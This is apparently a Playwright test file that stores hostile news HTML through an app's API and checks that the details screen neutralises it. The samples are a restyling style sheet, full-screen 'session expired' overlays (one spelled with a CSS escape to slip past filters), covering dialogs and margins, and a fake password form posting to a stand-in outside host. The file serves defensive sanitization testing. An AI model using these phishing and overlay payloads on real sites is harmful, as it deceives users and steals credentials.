/*
 * Stores news texts with hostile markup through the API, as staff, and opens their details screens
 * in the browser at both widths. The first pair of tests looks at restyling and false sign-in
 * forms, the second at text that tries to cover the picture and the title. Both judge by computed
 * styles and positions in the page, not by the stored markup, so they check what a reader would
 * see. Each test creates its own item, passes the id from the creating step to the checks, and
 * deletes the item at the end.
 */
import type { Page } from '@playwright/test';
import { apiToken } from '../support/api';
import { accounts, DESKTOP, expect, PHONE, screen, shot, test } from '../support/fixtures';

/** A news text as a hostile editor might store it: a style sheet, an overlay and a phishing form. */
const HOSTILE = [
  '<style>ion-app, ion-content { --background: red; background: red !important; }</style>',
  '<p><b>Nuova linea</b> <span style="color: rgb(233, 80, 149)">Colore Intenso</span></p>',
  '<div class="velo" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: white">Sessione scaduta</div>',
  '<div class="velo-escaped" style="pos\\ition: fixed; top: 0; background: white">Sessione scaduta</div>',
  '<form action="https://altrove.example/raccogli" method="post"><input type="password" name="password"><button>Accedi</button></form>',
].join('');

for (const viewport of [DESKTOP, PHONE]) {
  test(`at ${viewport.width} px stored news text can neither restyle the app nor pose as its sign-in`, async ({
    page,
    request,
  }, testInfo) => {
    await page.setViewportSize(viewport);
    const token = await apiToken(request, accounts.admin.username, accounts.admin.password);
    const _id = await test.step('staff store a news text with a style sheet, an overlay and a form', async () => {
      // Sent straight to the API, so the markup arrives as written, without passing through the
      // app's editor.
      const created = await request.post('/api/news', {
        headers: { Authorization: `Bearer ${token}` },
        data: { titolo: `Testo ostile ${viewport.width}`, info: 'Prova', descrizione: HOSTILE, for_all: true },
      });
      expect(created.status()).toBe(201);
      return (await created.json())._id as string;
    });

    await test.step('its details screen keeps the formats, stills the overlays and drops the rest', async () => {
      await page.goto(`/news-details/${_id}`);
      const content = screen(page).locator('ion-content');
      // Computed colours and weights come back in normal form: the b element reads as 700. These
      // two checks make sure that the filtering leaves ordinary formats alone.
      await expect(content.getByText('Colore Intenso')).toHaveCSS('color', 'rgb(233, 80, 149)');
      await expect(content.getByText('Nuova linea')).toHaveCSS('font-weight', '700');
      await expect(content.locator('style, form, input, button[type="submit"]')).toHaveCount(0);
      const overlays = content.getByText('Sessione scaduta');
      // Both texts must remain, so the overlays are stilled and not removed. The second spells the
      // property with a backslash, which CSS still reads as position, so comparing plain property
      // names would miss it.
      await expect(overlays).toHaveCount(2);
      for (const overlay of await overlays.all()) await expect(overlay).toHaveCSS('position', 'static');
      // The red of the stored style sheet would be reported as rgb(255, 0, 0).
      await expect(page.locator('ion-app')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
      await shot(page, testInfo, 'news-details-hostile');
    });

    // Comes after the checks because the details screen needs the item until then.
    await request.delete(`/api/news/${_id}`, { headers: { Authorization: `Bearer ${token}` } });
  });
}

/** A news text that tries to cover the picture and the title, beside the editor's own formats. */
const COVERING = [
  '<dialog open style="top: 0; left: 0; width: 100vw; height: 100vh; max-width: none; max-height: none; margin: 0; z-index: 99999; background: white">Hai vinto un premio</dialog>',
  '<div style="margin-top: -2000px; height: 3000px; background: white; position: relative; z-index: 9999">Copertura dal basso</div>',
  '<div class="ion-page" style="background: white">Pagina finta</div>',
  '<p class="ql-align-center"><span class="ql-size-large" style="color: rgb(233, 80, 149); font-size: 200px">Testo centrato</span></p>',
].join('');

/** A 1×1 PNG, the news item's picture. */
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');

/** The element on top at the middle of what the locator shows. */
async function topAt(page: Page, box: { x: number; y: number; width: number; height: number } | null): Promise<string> {
  // boundingBox gives null for an element that is not visible, which has to fail here before the
  // coordinates are used.
  expect(box).not.toBeNull();
  // The callback runs in the browser and can't see this function's variables, so the point is
  // passed as an argument. A box at x 0, y 50, 390 wide and 200 high gives the point 195, 150.
  return page.evaluate(
    ({ x, y }) => {
      // Both boundingBox and elementFromPoint count from the viewport's corner, so the point needs
      // no correction for scrolling. A point outside the viewport gives null and ends as
      // 'nothing'.
      const element = document.elementFromPoint(x, y);
      // The hit may be a descendant, so closest climbs to the card or the header. For anything
      // else the start of its markup is returned, and the failed comparison then shows what lies
      // on top.
      return element?.closest('cover-card')
        ? 'picture'
        : element?.closest('ion-header')
          ? 'title'
          : (element?.outerHTML.slice(0, 80) ?? 'nothing');
    },
    { x: box!.x + box!.width / 2, y: box!.y + box!.height / 2 },
  );
}

for (const viewport of [DESKTOP, PHONE]) {
  test(`at ${viewport.width} px stored news text stays in its flow, below the picture and the title`, async ({
    page,
    request,
  }, testInfo) => {
    await page.setViewportSize(viewport);
    const token = await apiToken(request, accounts.admin.username, accounts.admin.password);
    const _id = await test.step('staff store a news text that tries to cover the picture and the title', async () => {
      // The picture needs a multipart body, whose plain fields are text: for_all is therefore the
      // string 'true' here and a boolean in the JSON request above.
      const created = await request.post('/api/news', {
        headers: { Authorization: `Bearer ${token}` },
        multipart: {
          titolo: `Testo coprente ${viewport.width}`,
          info: 'Prova',
          descrizione: COVERING,
          for_all: 'true',
          cover: { name: 'copertina.png', mimeType: 'image/png', buffer: PNG },
        },
      });
      expect(created.status(), await created.text()).toBe(201);
      return (await created.json())._id as string;
    });

    const content = screen(page).locator('ion-content');
    const text = content.locator('.descrizione');

    await test.step('on its details screen the text stays below the picture and the title', async () => {
      await page.goto(`/news-details/${_id}`);
      // Waits until the text is on screen, because the measurements below read the layout once and
      // do not retry. The text must survive even though its dialog element is dropped.
      await expect(text.getByText('Hai vinto un premio')).toBeVisible();
      await expect(content.locator('dialog')).toHaveCount(0);
      await shot(page, testInfo, 'news-details-covering');

      expect(await topAt(page, await content.locator('cover-card').boundingBox())).toBe('picture');
      expect(await topAt(page, await screen(page).locator('ion-header ion-title').boundingBox())).toBe('title');
      // Everything of the text lies below the picture.
      const pictureBottom = (await content.locator('cover-card').boundingBox())!;
      for (const part of ['Hai vinto un premio', 'Copertura dal basso', 'Pagina finta']) {
        // The 1 px of slack absorbs fractional layout: for a picture that ends at 250, a text
        // starting at 249 still passes. The negative margin of the second part, if kept, would
        // pull it far above that.
        expect((await text.getByText(part).boundingBox())!.y).toBeGreaterThanOrEqual(pictureBottom.y + pictureBottom.height - 1);
      }
    });

    await test.step("the editor's alignment, size and colour stay, a size past the bounds does not", async () => {
      await expect(text.locator('p.ql-align-center')).toHaveCSS('text-align', 'center');
      const centred = text.getByText('Testo centrato');
      await expect(centred).toHaveCSS('color', 'rgb(233, 80, 149)');
      // The stored text asks for 200px inline. A computed size under 30 shows that this was
      // ignored, while the class checked below still sets the size.
      expect(parseFloat(await centred.evaluate((e) => getComputedStyle(e).fontSize))).toBeLessThan(30);
      // A string here must equal the whole class attribute, so an added or lost class fails too.
      await expect(centred).toHaveClass('ql-size-large');
    });

    await request.delete(`/api/news/${_id}`, { headers: { Authorization: `Bearer ${token}` } });
  });
}
